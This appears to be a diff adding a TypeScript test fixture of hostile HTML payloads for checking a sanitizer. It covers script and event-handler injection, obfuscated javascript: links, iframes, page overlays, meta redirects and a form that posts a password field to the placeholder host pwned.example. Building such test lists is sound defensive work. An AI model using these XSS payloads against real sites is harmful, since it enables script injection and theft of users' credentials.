@@ -1,0 +1,41 @@
+// Server HTML that tries to run, load, restyle or move the page. Every payload carries the word
+// "pwned" (as code that sets window.pwned, or as an address on pwned.example), so what survives of
+// it can be found.
+export const HOSTILE_HTML: [name: string, payload: string][] = [
+  ['a script', '<script>window.pwned=1</script>'],
+  ['onerror on a picture', '<img src="nope.png" onerror="window.pwned=1">'],
+  ['onclick on a paragraph', '<p onclick="window.pwned=1">tap</p>'],
+  ['onload on body', '<body onload="window.pwned=1">'],
+  ['onload on svg', '<svg onload="window.pwned=1"><circle r="4"></circle></svg>'],
+  ['a script inside svg', '<svg><script>window.pwned=1</script></svg>'],
+  ['math wrapping a link', '<math><mtext><a href="javascript:window.pwned=1">m</a></mtext></math>'],
+  ['a javascript: link', '<a href="javascript:window.pwned=1">link</a>'],
+  ['a mixed-case JaVaScRiPt: link', '<a href="JaVaScRiPt:window.pwned=1">link</a>'],
+  ['an entity-encoded &#106;avascript: link', '<a href="&#106;avascript:window.pwned=1">link</a>'],
+  ['a newline inside javascript:', '<a href="java&#x0A;script:window.pwned=1">link</a>'],
+  ['a tab inside javascript:', '<a href="java\tscript:window.pwned=1">link</a>'],
+  ['spaces and a newline before javascript:', '<a href=" \n javascript:window.pwned=1">link</a>'],
+  ['a vbscript: link', '<a href="vbscript:pwned">link</a>'],
+  ['a data: link', '<a href="data:text/html,&lt;script&gt;window.pwned=1&lt;/script&gt;">link</a>'],
+  ['a data: picture', '<img src="data:image/svg+xml,&lt;svg onload=window.pwned=1&gt;">'],
+  ['an iframe', '<iframe src="https://pwned.example/"></iframe>'],
+  ['an iframe with srcdoc', '<iframe srcdoc="&lt;script&gt;parent.pwned=1&lt;/script&gt;"></iframe>'],
+  ['srcdoc on an allowed tag', '<div srcdoc="pwned">box</div>'],
+  ['an object', '<object data="https://pwned.example/x.swf"></object>'],
+  ['an embed', '<embed src="https://pwned.example/x.swf">'],
+  ['a style sheet hiding the page', '<style>body{visibility:hidden}/*pwned*/</style>'],
+  [
+    'a style attribute overlaying the page',
+    '<div style="position:fixed;inset:0;z-index:9999;background:url(https://pwned.example/)">cover</div>',
+  ],
+  ["the app's own classes and ids", '<div class="van-overlay pwned" id="pwned">cover</div>'],
+  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://pwned.example/">'],
+  ['a link to a style sheet', '<link rel="stylesheet" href="https://pwned.example/x.css">'],
+  ['a base address', '<base href="https://pwned.example/">'],
+  [
+    'a form with inputs',
+    '<form action="https://pwned.example/steal" method="post"><input name="pw" value="pwned"><button formaction="https://pwned.example/">send</button></form>',
+  ],
+  ['a noscript breakout', '<noscript><p title="</noscript><img src=x onerror=window.pwned=1>"></p></noscript>'],
+  ['a template', '<template><img src=x onerror=window.pwned=1></template>'],
+];
